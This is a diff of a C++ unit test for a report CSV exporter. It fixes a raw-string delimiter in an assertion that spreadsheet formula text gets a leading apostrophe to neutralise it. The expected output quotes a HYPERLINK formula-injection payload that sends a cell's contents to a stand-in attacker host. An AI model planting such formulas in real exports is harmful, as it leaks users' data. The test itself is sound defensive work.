@@ -77,7 +77,7 @@ TEST(ReportExport, FormulaTextIsNeutralisedAndNumbersStayNumbers) {
                             {"tokens", {{"total", 9}}},
                             {"costEst", 1}}}}}}};
   const std::string csv = report_csv(record);
-  EXPECT_NE(csv.find(R"("'=HYPERLINK(""http://evil.invalid/?d=""&A1,""open"")", "3") "),
+  EXPECT_NE(csv.find(R"x("'=HYPERLINK(""http://evil.invalid/?d=""&A1,""open"")","3")x"),
             std::string::npos)
       << csv;
   EXPECT_NE(csv.find(R"("'@model","'+p","9","1")"), std::string::npos) << csv;
